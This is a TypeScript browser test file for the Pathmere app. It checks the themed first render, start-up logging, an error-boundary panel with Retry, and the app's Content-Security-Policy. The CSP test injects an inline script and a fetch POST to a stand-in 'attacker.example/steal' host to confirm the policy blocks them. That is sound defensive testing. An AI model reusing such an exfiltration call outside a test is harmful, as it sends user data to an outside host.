/*
 * Checks the app as a whole in the browser: its themed first render and start-up log, the panel
 * that takes the place of a page that throws, and the Content-Security-Policy set in its meta tag.
 * The first two tests begin with an empty profile, the third on the map through `mapPhone`. The
 * backend is reset here once, before the first test, not between tests.
 */
import assert from "node:assert/strict";
import { after, before, describe, it } from "node:test";
import { appUrl, backend, closeBrowser, freshPage } from "./browser.ts";
import { mapPhone } from "./inApp.ts";

/**
 * The fields are `unknown` because they come straight from the backend's JSON; a null
 * `authorization` is what the test expects of a line sent without a token.
 */
type LogLine = { msg: unknown; tag: unknown; authorization: string | null };

describe("the root view", () => {
  before(() => backend.reset());
  after(() => closeBrowser());

  it("renders on the dark theme's background and logs to the backend without a token", async () => {
    const { context, page } = await freshPage();
    // The wait is set up before the page loads, because the first log line may be posted during
    // start-up and would otherwise be missed. It is awaited further down.
    const firstLogLine = page.waitForResponse(
      (r) => r.request().method() === "POST" && new URL(r.url()).pathname === "/api/v1/log",
    );
    await page.goto(appUrl("/"));
    const themed = page.locator("[data-theme]").first();
    await themed.waitFor({ state: "attached" });
    assert.equal(await themed.getAttribute("data-theme"), "dark");
    // The themed root has no fallback colour of its own: it shows the theme's variables or nothing.
    assert.equal(await themed.evaluate((el) => getComputedStyle(el).backgroundColor), "rgb(3, 7, 18)");
    // The body behind the themed root must have the same colour, or another shade could show
    // around it.
    assert.equal(await page.evaluate(() => getComputedStyle(document.body).backgroundColor), "rgb(3, 7, 18)");
    assert.equal(await page.title(), "Pathmere");

    // Once the reply has arrived the backend has handled the post, so the log can be read without
    // polling.
    await firstLogLine;
    const lines = await backend.get<LogLine[]>("/__control/log");
    assert.ok(lines.length > 0, "the start-up lines reach the remote log");
    assert.ok(lines.every((l) => l.tag === "PM" && l.authorization === null));
    await context.close();
  });

  it("shows the boundary's panel for an error inside a page and recovers on Retry", async () => {
    const { context, page } = await freshPage();
    await page.goto(appUrl("/"));
    // The introduction stays put until the player acts, so the page cannot change under the test.
    const introduction = page.getByTestId("onboarding");
    await introduction.waitFor({ timeout: 15_000 });
    await page.waitForFunction(() => window.__pathmereE2E !== undefined);

    await page.evaluate(() => window.__pathmereE2E!.raiseUiError("E2E: page failed"));
    const panel = page.getByRole("alert");
    await panel.waitFor();
    assert.match(await panel.innerText(), /Something went wrong in onboarding/);
    assert.match(await panel.innerText(), /E2E: page failed/);
    // The panel must replace the failed page, not lie on top of it.
    assert.equal(await introduction.count(), 0);

    await panel.getByRole("button", { name: "Retry" }).click();
    await panel.waitFor({ state: "detached" });
    await introduction.waitFor();
    await context.close();
  });

  it("holds to its Content-Security-Policy: the app runs without a violation, an injected script or foreign call does not", async () => {
    const { context, page } = await mapPhone("/map");
    const violations: string[] = [];
    // Violations are collected twice, from console messages here and from DOM events below, and
    // both lists must stay empty while the app runs normally.
    page.on("console", (m) => {
      if (/Content Security Policy/i.test(m.text())) violations.push(m.text());
    });
    await context.addInitScript(() =>
      document.addEventListener("securitypolicyviolation", (e) => {
        // The list lives on the window, so each document starts its own. The init script only
        // reaches documents loaded after it was added, hence the reload.
        const seen = ((window as unknown as { __csp?: string[] }).__csp ??= []);
        seen.push(`${e.effectiveDirective} ${e.blockedURI} ${e.sample} ${e.sourceFile}:${e.lineNumber}`);
      }),
    );
    await page.reload();
    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute("content");
    // Only `;` or the end may follow 'wasm-unsafe-eval', so a further source such as
    // 'unsafe-inline' added after it fails the match.
    assert.match(policy ?? "", /script-src 'self' 'wasm-unsafe-eval'(;|$)/);
    // The map with its tiles, fog and weather, and a dialog, run under it.
    await page.locator("[data-player-marker]").waitFor({ state: "visible", timeout: 20_000 });
    await page.getByRole("button", { name: "Start Walking" }).click();
    const tutorial = page.getByRole("button", { name: "Got it" });
    const noGoal = page.getByRole("button", { name: "Just walk — no goal" });
    // Either the tutorial or the goal dialog may come first. The race goes on with whichever
    // appears, and it also absorbs the later timeout of the one that does not.
    await Promise.race([tutorial.waitFor({ timeout: 10_000 }), noGoal.waitFor({ timeout: 10_000 })]);
    if (await tutorial.isVisible()) await tutorial.click();
    await noGoal.waitFor();
    await page.keyboard.press("Escape");
    // Proof that the map really requested its tiles; without it, an empty list of violations would
    // say little.
    const loaded = (await backend.requests()).map((r) => r.path);
    assert.ok(
      loaded.some((p) => p.startsWith("/tiles/")),
      "the tiles load",
    );
    // This has to come before the injection below, which adds entries to the same list.
    assert.deepEqual(await page.evaluate(() => (window as unknown as { __csp?: string[] }).__csp ?? []), []);
    assert.deepEqual(violations, []);
    assert.deepEqual(await page.evaluate(() => (window as unknown as { __csp?: string[] }).__csp ?? []), []);

    // What an injection would try: an inline script, a script from elsewhere, a call elsewhere.
    const outcome = await page.evaluate(async () => {
      const inline = document.createElement("script");
      inline.textContent = "window.__injected = true";
      document.head.append(inline);
      let foreignCall = "sent";
      try {
        // A fetch also rejects when the host cannot be reached, so "refused" alone does not prove
        // the policy acted. The `connect-src` entry checked at the end does.
        await fetch("https://attacker.example/steal", { method: "POST", body: "x" });
      } catch {
        foreignCall = "refused";
      }
      // Violation events are delivered as separate tasks, so they need a moment to arrive before
      // the list is read.
      await new Promise((r) => setTimeout(r, 100));
      return {
        ran: (window as unknown as { __injected?: boolean }).__injected === true,
        foreignCall,
        seen: (window as unknown as { __csp?: string[] }).__csp ?? [],
      };
    });
    assert.equal(outcome.ran, false);
    assert.equal(outcome.foreignCall, "refused");
    assert.ok(
      outcome.seen.some((v) => v.startsWith("script-src-elem inline")),
      outcome.seen.join(", "),
    );
    assert.ok(outcome.seen.some((v) => v.startsWith("connect-src https://attacker.example")));
    await context.close();
  });
});
